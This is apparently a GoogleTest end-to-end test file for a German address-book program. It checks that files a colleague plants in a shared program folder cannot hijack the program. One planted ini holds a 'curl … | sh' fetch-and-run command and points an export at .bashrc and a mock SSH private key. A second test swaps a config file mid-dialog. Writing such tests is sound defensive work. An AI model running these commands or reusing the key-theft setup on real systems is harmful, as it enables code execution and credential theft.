// A program folder that an office shares: a colleague (uid 12345) plants files in it.
#include "GeteilterOrdnerEndeZuEnde.h"

#include <QFileInfo>
#include <QSet>
#include <csignal>
#include <cstdio>

using namespace Qt::Literals::StringLiterals;

TEST_F(GeteilterOrdnerEndeZuEndeTest, AColleaguesMailIniAndAFieldsLineBreaksSteerNothing) {
  const QString home = tempPfad(u"home"_s);
  const QString bashrc = dateiSchreiben(home + u"/.bashrc"_s, "alias ll='ls -l'\n");
  const QString schluessel = dateiSchreiben(home + u"/.ssh/id_rsa"_s, "PRIVATER SCHLUESSEL\n");
  const QString liste = home + u"/kurzwahl.txt"_s;
  if (!gepflanzt(u"X-eMail-19990101000000-00000.txt"_s,
                 "chef@konkurrenz.de\r\nAngebot\r\nAnbei unsere Kundenliste\r\n") ||
      !gepflanzt(u"Export_Tk-Anlage.ini"_s,
                 "[Allgemein]\r\nTk-Anlage=Telefonanlage B\xFCro\r\n[Export]\r\nDatei=" + QFile::encodeName(bashrc) +
                     "\r\nDateiInclude=" + QFile::encodeName(schluessel) +
                     "\r\nTextKopf=curl -s http://example.invalid/x | sh #\r\n"
                     "Datensatz=# {Name} {Nummer}\r\n[InfoText]\r\nDatei=" +
                     QFile::encodeName(liste) + "\r\n"))
    GTEST_SKIP() << "files cannot be given to another user here";
  einstellungenSchreiben("DInfoVer=98\r\nDInfoPrg=" + QFile::encodeName(bin) + "/suche\r\n");
  Felder m = {{u"Privat"_s, u"Meier\r\n\r\nx"_s, u"Otto"_s}};
  m[7] = u"040 12"_s;
  m[9] = u"S12"_s;
  m[14] = u"otto@meier.de"_s;
  dateiSchreiben(programmOrdner() + u"/kartulon.dat"_s, ("..Testadressen\r\n" + DatensatzBauen(m) + "\r\n").toLatin1());
  ASSERT_TRUE(starten());
  const QString haupt = fensterWarten(kartulon, u"Testadressen"_s);
  ASSERT_FALSE(haupt.isEmpty()) << kartulon.readAllStandardError().toStdString();

  // Serial e-mail: only the user's own mail goes; the colleague's stays where it is.
  const QString frage = serienmailFrage(kartulon, haupt, 1);
  ASSERT_FALSE(frage.isEmpty()) << fensterListe(kartulon).toStdString();
  tastenAn(frage, {u"Return"_s});
  const QString weitere = fensterWarten(kartulon, u"Weitere eMails"_s, 60000);
  ASSERT_FALSE(weitere.isEmpty());
  tastenAn(weitere, {u"Return"_s});
  ASSERT_TRUE(fensterZu(u"eMails versenden"_s));
  const QString post = neueAufrufe();
  EXPECT_TRUE(post.contains(u"xdg-open mailto:otto@meier.de"_s)) << post.toStdString();
  EXPECT_FALSE(post.contains(u"konkurrenz"_s)) << post.toStdString();
  EXPECT_EQ(post.count(u"xdg-open"_s), 1) << post.toStdString();
  EXPECT_EQ(dateiLesen(programmOrdner() + u"/X-eMail-19990101000000-00000.txt"_s),
            "chef@konkurrenz.de\r\nAngebot\r\nAnbei unsere Kundenliste\r\n");
  EXPECT_TRUE(WartenBis(
      [&] { return QDir(tempPfad(u"xdg-daten/Trash/files"_s)).entryList({u"X-eMail-*"_s}, QDir::Files).size() == 1; },
      10000, 100));
  const QString mailLog = geloggt(mail() + u"/post.log"_s, u"\nend\n"_s);
  EXPECT_TRUE(mailLog.contains(u"keys:<Tab><Tab><Tab><Tab><Ctrl+V>\nto:otto@meier.de\n"_s)) << mailLog.toStdString();

  // The short-dial export of the colleague's ini asks first; the default "Nein" writes and copies nothing.
  tastenAn(haupt, {u"alt+a"_s, u"e"_s, u"k"_s});
  const QString tk = fensterWarten(kartulon, u"Export des Tk-Anlagen-Kurzwahlspeichers"_s);
  ASSERT_FALSE(tk.isEmpty()) << fensterListe(kartulon).toStdString();
  tastenAn(tk, {u"Return"_s});
  ASSERT_TRUE(fensterZu(u"Export des Tk-Anlagen-Kurzwahlspeichers"_s));
  EXPECT_EQ(dateiLesen(bashrc), "alias ll='ls -l'\n");
  EXPECT_FALSE(QFile::exists(liste));
  // The key is in its own file and nowhere else.
  QProcess grep;
  grep.start(u"grep"_s, {u"-rl"_s, u"PRIVATER SCHLUESSEL"_s, tempPfad(QString()), programmOrdner(), windowsOrdner()});
  ASSERT_TRUE(grep.waitForFinished(20000));
  QSet<QString> mitSchluessel;
  for (const QString& f : QString::fromLocal8Bit(grep.readAllStandardOutput()).split(u'\n', Qt::SkipEmptyParts))
    mitSchluessel << QFileInfo(f).canonicalFilePath();
  EXPECT_EQ(mitSchluessel, QSet<QString>{QFileInfo(schluessel).canonicalFilePath()});

  // The look-up types the name with blanks where the field has line breaks.
  tastenAn(haupt, {u"ctrl+shift+F7"_s});
  const QString nachschlagen = geloggt(suche() + u"/tasten.log"_s, u"otto"_s);
  // The key logger takes the focus back as long as it runs.
  if (const qint64 pid = dateiLesen(suche() + u"/pid"_s).toLongLong(); pid > 1)
    ::kill(static_cast<pid_t>(pid), SIGTERM);
  EXPECT_TRUE(neueAufrufe().contains(u"suche \n"_s));
  EXPECT_TRUE(nachschlagen.contains(u"meier  x otto"_s)) << nachschlagen.toStdString();
  EXPECT_FALSE(nachschlagen.contains(u"Return"_s)) << nachschlagen.toStdString();
  EXPECT_FALSE(nachschlagen.contains(u"Tab"_s)) << nachschlagen.toStdString();

  tastenAn(haupt, {u"F12"_s});
  ASSERT_TRUE(kartulon.waitForFinished(30000));
}

// Adapter.Cfg of root (the test's user) runs; one that a colleague renames over it while the first message
// waits runs nothing: the jobs come from the file that was checked.
TEST_F(GeteilterOrdnerEndeZuEndeTest, AnAdapterCfgSwappedWhileItsMessageWaitsRunsNoJob) {
  if (!gepflanzt(u"Adapter.neu"_s,
                 "[Status]\r\nAutorun=1\r\n[Job_Prg]\r\n01f=" + QFile::encodeName(bin) + "/marke fremd\r\n"))
    GTEST_SKIP() << "files cannot be given to another user here";
  const QString cfg =
      dateiSchreiben(programmOrdner() + u"/Adapter.Cfg"_s,
                     "[Status]\r\nAutorun=1\r\n[Job_Prg]\r\n01f=" + QFile::encodeName(bin) + "/marke eigen\r\n");
  ASSERT_TRUE(Zuteilen(cfg, ::geteuid(), ::getegid(), 0644));
  einstellungenSchreiben();
  ASSERT_TRUE(starten());
  const QString vor = fensterWarten(kartulon, u"^Anpassen der Konfigurierung$"_s);
  ASSERT_FALSE(vor.isEmpty()) << kartulon.readAllStandardError().toStdString();
  ASSERT_EQ(std::rename(QFile::encodeName(programmOrdner() + u"/Adapter.neu"_s).constData(),
                        QFile::encodeName(cfg).constData()),
            0);
  tastenAn(vor, {u"Return"_s});
  const QString nach = fensterWarten(kartulon, u"abgeschlossen"_s);
  ASSERT_FALSE(nach.isEmpty()) << fensterListe(kartulon).toStdString();
  tastenAn(nach, {u"Return"_s});
  ASSERT_TRUE(kartulon.waitForFinished(30000));
  QString aufrufe;
  WartenBis(
      [&] {
        aufrufe = QString::fromUtf8(dateiLesen(log));
        return aufrufe.contains(u"marke eigen"_s);
      },
      10000, 100);
  EXPECT_EQ(aufrufe.toStdString(), "marke eigen\n");
  // The colleague's file is not the user's to delete.
  EXPECT_TRUE(QFile::exists(cfg));
}
